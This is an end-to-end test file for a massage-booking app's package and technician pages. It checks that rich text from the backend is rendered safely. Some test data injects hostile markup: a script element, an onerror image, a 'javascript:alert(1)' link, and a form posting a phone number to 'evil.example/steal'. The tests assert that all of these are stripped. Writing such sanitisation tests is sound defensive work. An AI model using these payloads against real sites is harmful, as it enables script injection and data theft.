import { describe, expect, test } from 'vitest'
import { PHONE_VIEWPORT, SMALL_PHONE_VIEWPORT, currentRoute, screen, toastTexts, useE2E } from './harness'

const e2e = useE2E()

/** The seeded customer's token, through the sandbox's picture code, SMS code and phone sign-in. */
/** The seeded package whose notes carry a script element and a picture with an error handler. */
const HOSTILE_PACKAGE = 8
/** A technician with 26 comments (three pages) and a certificate entry without its picture. */
const TECHNICIAN = 3
/** A technician with neither photos nor an introduction. */
const WITHOUT_PHOTOS = 11

describe('package detail', () => {
  test('rich text shows without running its markup; the sheet books through the chooser', async () => {
    const token = await e2e().signedInToken('13916880001')
    const { page, errors } = await e2e().open(`/pages/home/steam?serviceId=${HOSTILE_PACKAGE}`, {
      storage: { token },
    })
    const detail = screen(page, 'pages/home/steam')
    await expect.poll(() => detail.locator('h1').textContent()).toBe('套餐详情')
    await detail.locator('.rich-text strong').first().waitFor()
    expect(await detail.locator('.rich-text li').count()).toBeGreaterThan(3)
    expect(await detail.locator('.rich-text').last().textContent()).toContain('温馨提示：请保持电话畅通。')
    // the picture's address fails to load: an error handler would have run by now
    await page.waitForFunction(() => {
      const img = document.querySelector<HTMLImageElement>('.rich-text img')
      return img !== null && img.complete
    })
    expect(await detail.locator('.rich-text script, .rich-text [onerror]').count()).toBe(0)
    expect(await page.evaluate('window.__hostileMarkupRan')).toBeUndefined()
    expect(await detail.locator('.figures .duration').textContent()).toBe('120分钟·超值组合·全身调理')
    await detail.locator('.hot-tech').first().waitFor()

    await detail.getByRole('button', { name: '立即预约' }).click()
    const sheet = page.locator('.van-popup[aria-label="预约"]')
    await sheet.waitFor()
    expect(await sheet.textContent()).toContain('领券立减 | 限时折扣 | 已销305')
    await sheet.getByRole('button', { name: '立即预约' }).click()

    await expect.poll(() => currentRoute(page)).toBe('pages/technician/choose')
    expect(await page.evaluate(() => window.location.hash)).toBe(
      `#/pages/technician/choose?serviceId=${HOSTILE_PACKAGE}`,
    )
    expect(errors).toEqual([])
  })

  test('links of the rich text open by the rule for backend addresses; its forms are gone', async () => {
    const record = await e2e().api<Record<string, unknown>>('/service/serviceInfo', { serviceId: 1 })
    const serviceInfo =
      '<p>详见<a href="https://help.example.org/massage">服务说明</a>，' +
      `或看<a href="#/pages/technician/technicianMore?techId=${TECHNICIAN}">推荐技师</a>。</p>` +
      '<p><a href="#/pages/mine/secret">隐藏页</a><a href="javascript:alert(1)">脚本</a></p>' +
      '<form action="https://evil.example/steal"><input name="phone"><button>提交</button></form>' +
      '<img src="/uploads/detail/no-such-picture.png" alt="示意图">'
    await e2e().control('faults', { path: '/service/serviceInfo', data: { ...record, serviceInfo } })
    const { page, context, errors } = await e2e().open('/pages/home/steam?serviceId=1')
    await context.route('https://help.example.org/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>说明</title>' }),
    )
    const detail = screen(page, 'pages/home/steam')
    const rich = detail.locator('.rich-text').first()
    await rich.getByText('服务说明').waitFor()
    expect(await rich.locator('form, input, button, [action], a[href]').count()).toBe(0)
    expect(await rich.locator('img[alt="示意图"]').count()).toBe(1)
    expect(await rich.textContent()).toContain('隐藏页脚本')
    expect(await rich.getByRole('link').allTextContents()).toEqual(['服务说明', '推荐技师'])

    // neither a route the app does not have nor a script address is a link
    await rich.getByText('隐藏页').click()
    await rich.getByText('脚本').click()
    await page.waitForTimeout(200)
    expect(await currentRoute(page)).toBe('pages/home/steam')

    // a web address opens outside the app, which stays where it is
    const [outside] = await Promise.all([
      context.waitForEvent('page'),
      rich.getByRole('link', { name: '服务说明' }).click(),
    ])
    expect(outside.url()).toBe('https://help.example.org/massage')
    await outside.close()
    expect(await currentRoute(page)).toBe('pages/home/steam')

    // a route of the app opens on top, as a banner's would
    await rich.getByRole('link', { name: '推荐技师' }).click()
    await expect.poll(() => currentRoute(page)).toBe('pages/technician/technicianMore')
    expect(errors).toEqual([])
  })
})

// The theme is a setting of the sandbox and has to be in place before the page opens. Apart from
// the theme's own class, both layouts must pass the same checks.
describe.each(['1', '2'])('technician detail, theme %s', (theme) => {
  test('a second comment page at the end of the scroll; the qualification card', async () => {
    await e2e().control('settings', { theme })
    const token = await e2e().signedInToken('13916880001')
    const { page, errors } = await e2e().open(`/pages/technician/technicianMore?techId=${TECHNICIAN}`, {
      storage: { token },
    })
    const detail = screen(page, 'pages/technician/technicianMore')
    await detail.locator('.comment').first().waitFor()
    expect(await detail.locator(theme === '1' ? '.theme-one' : '.theme-two').count()).toBe(1)
    // Of the 26 comments only the first ten are loaded, while the heading already gives the total.
    expect(await detail.locator('.comment').count()).toBe(10)
    expect(await detail.locator('h2.heading', { hasText: '用户评价' }).textContent()).toBe('用户评价（26）')

    // The screen scrolls inside its own main element, so scrolling the window would not reach the
    // end of the list.
    await detail.locator('main.scroll').evaluate((view) => view.scrollTo(0, view.scrollHeight))
    await expect.poll(() => detail.locator('.comment').count()).toBe(20)
    const pages = (await e2e().requests('/tech/comments')).map((r) => r.query.pages)
    // The exact list shows that page 2 was asked for once and page 3, with the last six comments,
    // not yet.
    expect(pages).toEqual(['1', '2'])

    await detail.getByRole('button', { name: /资质/ }).click()
    await expect.poll(() => currentRoute(page)).toBe('pages/technician/card')
    const card = screen(page, 'pages/technician/card')
    await card.locator('.entry').first().waitFor()
    expect(await card.locator('.heading').textContent()).toMatch(
      /^所有技师签约入驻.+平台，身份信息均已通过认证$/,
    )
    // the certificate without a picture is left out
    expect(await card.locator('.entry .title').allTextContents()).toEqual(['身份证', '实名认证', '健康证'])
    await card.locator('.picture img.mask').waitFor()
    expect(errors).toEqual([])
  })
})

describe.each([PHONE_VIEWPORT, SMALL_PHONE_VIEWPORT])('technician detail at %o', (viewport) => {
  test('without photos: the portrait, no counter, no empty introduction; the follow button turns with its toast', async () => {
    await e2e().control('settings', { theme: '1' })
    const token = await e2e().signedInToken('13916880001')
    const { page, errors } = await e2e().open(`/pages/technician/technicianMore?techId=${WITHOUT_PHOTOS}`, {
      storage: { token },
      viewport,
    })
    const detail = screen(page, 'pages/technician/technicianMore')
    await detail.locator('.portrait img').waitFor()
    await expect.poll(() => detail.locator('h2.name').textContent()).not.toBe('')
    expect(await detail.locator('.portrait img').getAttribute('src')).toMatch(/avatar-11\.svg$/)
    expect(await detail.locator('.counter').count()).toBe(0)
    expect(await detail.getByText('技师简介').count()).toBe(0)

    const follow = detail.locator('button.follow')
    await expect.poll(() => follow.textContent()).toMatch(/^\s*关注\s*$/)
    await follow.click()
    await expect.poll(() => toastTexts(page), { timeout: 5000 }).toContain('关注成功')
    // the new state stands with the toast, before the record is asked for again
    expect((await follow.textContent())?.trim()).toBe('已关注')
    expect(await e2e().requests('/tech/techInfo')).toHaveLength(1)
    expect(errors).toEqual([])
  })
})
